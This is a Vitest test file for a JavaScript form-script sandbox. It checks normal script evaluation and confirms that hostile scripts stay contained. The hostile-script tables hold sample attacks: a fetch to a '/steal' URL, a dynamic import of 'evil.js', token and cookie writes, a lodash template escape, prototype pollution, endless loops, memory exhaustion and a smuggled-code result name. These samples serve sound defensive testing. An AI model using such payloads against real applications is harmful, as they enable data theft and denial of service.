import * as lodashModule from 'lodash-es';
import moment from 'moment';
import { cpuTimeOf } from '../testing/cpu-time';
import { isScriptSandboxReady, loadScriptSandbox, runScript, type ScriptRun } from './script-sandbox';

// The typings omit lodash-es's default export, which carries the version.
const installedLodash = (lodashModule as unknown as { default: { VERSION: string } }).default;

const run = (script: string, vars: Record<string, unknown> = {}, result = 'value', field?: Record<string, unknown>) =>
  runScript({ script, vars: { [result]: null, ...vars }, result, field } as ScriptRun);

describe('script sandbox before it has loaded', () => {
  it('gives null and warns once', async () => {
    // Spec files share one module registry, where another file may have loaded the sandbox already.
    vi.resetModules();
    const fresh = await import('./script-sandbox');
    const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    expect(fresh.isScriptSandboxReady()).toBe(false);
    expect(fresh.runScript({ script: 'value = 1', vars: { value: null }, result: 'value' })).toBeNull();
    expect(fresh.runScript({ script: 'value = 2', vars: { value: null }, result: 'value' })).toBeNull();
    expect(warn).toHaveBeenCalledTimes(1);
    warn.mockRestore();
  });
});

describe('script sandbox', () => {
  beforeAll(() => loadScriptSandbox());

  it('is ready once loaded, and loading again is the same promise', () => {
    expect(isScriptSandboxReady()).toBe(true);
    expect(loadScriptSandbox()).toBe(loadScriptSandbox());
  });

  it('carries the installed lodash and moment', () => {
    expect(run('value = [_.VERSION, moment.version]')).toEqual([installedLodash.VERSION, moment.version]);
  });

  it.each<[string, string, Record<string, unknown>, string, unknown]>([
    ['a sum', 'value = data.a + data.b', { data: { a: 2, b: 3 } }, 'value', 5],
    ['a condition', "show = data.x === 'y'", { data: { x: 'y' }, row: {} }, 'show', true],
    ['a failed condition', "show = data.x === 'y'", { data: { x: 'z' } }, 'show', false],
    ['the given start value', 'if (data.skip) { value = 1 }', { value: 'kept', data: { skip: false } }, 'value', 'kept'],
    ['a validation message', "valid = data.n > 3 ? true : 'too small'", { data: { n: 1 } }, 'valid', 'too small'],
    ['lodash', "value = _.sumBy(data.rows, 'q') + _.get(data, 'deep.x', 'none')", { data: { rows: [{ q: 1 }, { q: 4 }] } }, 'value', '5none'],
    ['lodash chaining', 'value = _(data.l).filter(function (n) { return n > 1; }).map(String).value()', { data: { l: [1, 2, 3] } }, 'value', ['2', '3']],
    ['moment arithmetic', "value = moment.utc(data.d).add(1, 'month').format('YYYY-MM-DD')", { data: { d: '2024-01-31' } }, 'value', '2024-02-29'],
    ['moment parsing', "value = moment.utc('05/03/2024 10:20', 'DD/MM/YYYY HH:mm').format('MMM Do HH:mm')", {}, 'value', 'Mar 5th 10:20'],
    ['moment differences', "value = moment.utc(data.b).diff(moment.utc(data.a), 'days')", { data: { a: '2024-01-01', b: '2024-03-01' } }, 'value', 60],
    ['a page function', 'value = formatNumber(data.n, 2)', { data: { n: '3.14159 m' } }, 'value', 3.14],
    ['a column total', "value = plexorJsStatistics(data, 'grid', 'price', 1)", { data: { grid: [{ price: '1.25' }, { price: 2 }] } }, 'value', '3.3'],
    ['an implicit helper variable', 'total = 0; data.l.forEach(function (n) { total += n; }); value = total', { data: { l: [1, 2] } }, 'value', 3],
    ['a date result as JSON text', 'value = moment.utc(0)', {}, 'value', '1970-01-01T00:00:00.000Z'],
    ['undefined as null', 'value = undefined', {}, 'value', null],
    ['a result variable that was not given', 'next = "page2"', {}, 'next', 'page2'],
  ])('runs %s', (_name, script, vars, result, expected) => {
    expect(runScript({ script, vars, result })).toEqual(expected);
  });

  it('hands the script copies, and the field only frozen', () => {
    const data = { rows: [{ q: 1 }] };
    const field = { key: 'total', validate: { required: true } };
    const value = run(
      "data.rows.push({ q: 2 }); instance.key = 'changed'; instance.validate.required = false; value = [data.rows.length, instance.key, instance.validate.required, Object.isFrozen(instance.validate)]",
      { data },
      'value',
      field,
    );
    expect(value).toEqual([2, 'total', true, true]);
    expect(data).toEqual({ rows: [{ q: 1 }] });
    expect(field).toEqual({ key: 'total', validate: { required: true } });
  });

  it('leaves functions behind, so the sandbox libraries stay in charge', () => {
    const hook = vi.fn();
    expect(run('value = [typeof hook, _.isArray([])]', { hook, _: () => 'page lodash' })).toEqual(['undefined', true]);
    expect(hook).not.toHaveBeenCalled();
  });

  it.each([
    ['a syntax error', 'value = ;'],
    ['a throw', "throw new Error('no')"],
    ['a reference error', 'value = missing.x'],
    ['a cyclic result', 'var o = {}; o.o = o; value = o'],
    ['an unclosed comment', 'value = 1 /*'],
  ])('gives null for %s, and the next script still runs', (_name, script) => {
    expect(run(script)).toBeNull();
    expect(run('value = 1 + 1')).toBe(2);
  });

  it.each([
    ['a variable name that is no identifier', { script: 'value = 1', vars: { 'a-b': 1 }, result: 'value' }],
    ['a result name that is code', { script: 'value = 1', vars: {}, result: 'value; fetch("/")' }],
    ['cyclic variables', { script: 'value = data ? 1 : 0', vars: { data: (() => { const d: Record<string, unknown> = {}; d['d'] = d; return d; })() }, result: 'value' }],
  ])('refuses %s', (_name, scriptRun) => {
    const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    expect(runScript(scriptRun)).toBeNull();
    warn.mockRestore();
  });
});

describe('script sandbox against hostile scripts', () => {
  const page = window as unknown as Record<string, unknown>;
  const probe =
    "value = [typeof polluted, ({}).polluted, [1, 2].map(function (n) { return n * 2; }).join(), JSON.stringify({ a: 1 }), " +
    "_.sum([1, 2]), moment.utc('2024-01-01').format('YYYY'), formatNumber('1.25', 1), typeof leaked, typeof pinned, typeof window]";
  let cleanRealm: unknown;
  let fetchSpy: ReturnType<typeof vi.fn>;
  let setItem: ReturnType<typeof vi.spyOn>;

  beforeAll(async () => {
    await loadScriptSandbox();
    cleanRealm = run(probe);
  });

  beforeEach(() => {
    fetchSpy = vi.fn();
    vi.stubGlobal('fetch', fetchSpy);
    setItem = vi.spyOn(Storage.prototype, 'setItem');
  });

  afterEach(() => {
    vi.unstubAllGlobals();
    setItem.mockRestore();
  });

  const field = { key: 'f', type: 'textfield' };

  it.each<[string, string, unknown]>([
    ['by name', 'value = [component.a, instance.key]', [1, 'f']],
    ['through eval', "value = [eval('comp' + 'onent').a, eval('inst' + 'ance').key]", [1, 'f']],
    ['through the arguments', 'value = [arguments[1].a, arguments[2].key]', [1, 'f']],
    ['through escaped names', 'value = [compon\\u0065nt.a, inst\\u0061nce.key]', [1, 'f']],
  ])('gives a script its variables however it reaches them: %s', (_name, script, expected) => {
    expect(run(script, { component: { a: 1 } }, 'value', field)).toEqual(expected);
  });

  it.each<[string, string, unknown]>([
    ['the page window', "window.escaped = 1; value = 'reached'", null],
    ['globalThis storage', "globalThis.localStorage.setItem('id_token', 'x'); value = 'reached'", null],
    ['the network', "fetch('http://127.0.0.1:9/steal'); value = 'reached'", null],
    ['XMLHttpRequest', "new XMLHttpRequest(); value = 'reached'", null],
    ['the document through instance', "value = instance.ownerDocument || instance.document", null],
    ['the document through component', "component.document.cookie = 'x'; value = 'reached'", null],
    ['a function constructor', "value = (function () {}).constructor('return typeof document + typeof fetch')()", 'undefinedundefined'],
    ['lodash templates', "value = _.template('<%= constructor.constructor(\"return window\")() %>')()", null],
    ['lodash template globals', "value = _.template('<%= typeof localStorage %>')()", 'undefined'],
    ['this', "value = typeof this.document + typeof this.localStorage", 'undefinedundefined'],
    ['dynamic import', "import('http://127.0.0.1:9/evil.js'); value = 'queued'", 'queued'],
    ['an endless loop', 'while (true) {}', null],
    ['an endless loop in a getter of the result', 'value = { get x() { for (;;) {} } }', null],
    ['endless promise jobs', "var p = Promise.resolve(); (function again() { p = p.then(again); })(); value = 'queued'", 'queued'],
    ['a huge allocation', "value = 'x'.repeat(1 << 29).length", null],
    ['growing memory', "var keep = []; for (;;) { keep.push(new Array(100000).join('x')); }", null],
    ['deep recursion', 'function down() { return down() + 1; } value = down()', null],
    ['Object.prototype', 'Object.prototype.polluted = 1; value = ({}).polluted', null],
    ['Array.prototype', 'Array.prototype.map = function () { return []; }; value = [1].map(String)', ['1']],
    ['JSON', "JSON.stringify = function () { return '\"owned\"'; }; value = 1", 1],
    ['the lodash object', '_.sum = function () { return 42; }; value = _.sum([1])', 1],
    ['moment prototypes', "moment.fn.format = function () { return 'owned'; }; value = moment.utc('2024-01-01').format('YYYY')", '2024'],
    ['a page function', 'formatNumber = function () { return 42; }; value = formatNumber(1)', 1],
    ['an implicit global', 'leaked = 1; value = leaked', 1],
    ['a pinned global', "Object.defineProperty(globalThis, 'pinned', { value: 1 }); value = pinned", 1],
    ['a prototype through __proto__', "({}).__proto__.polluted = 'yes'; value = 1", 1],
  ])('stays inside the sandbox: %s', (_name, script, expected) => {
    let result: unknown;
    // Bounded in the time the script ran, which a busy machine does not stretch; its budget is 100 ms.
    expect(cpuTimeOf(() => (result = run(script, { data: {}, component: { ...field } }, 'value', field)))).toBeLessThan(1500);
    expect(result).toEqual(expected);
    expect(fetchSpy).not.toHaveBeenCalled();
    expect(setItem).not.toHaveBeenCalled();
    expect(page['escaped']).toBeUndefined();
    expect(page['polluted']).toBeUndefined();
    expect(({} as Record<string, unknown>)['polluted']).toBeUndefined();
    expect(run(probe)).toEqual(cleanRealm);
  }, 15_000);

  it('starts from a clean realm', () => {
    expect(cleanRealm).toEqual(['undefined', null, '2,4', '{"a":1}', 3, '2024', 1.3, 'undefined', 'undefined', 'undefined']);
  });
});
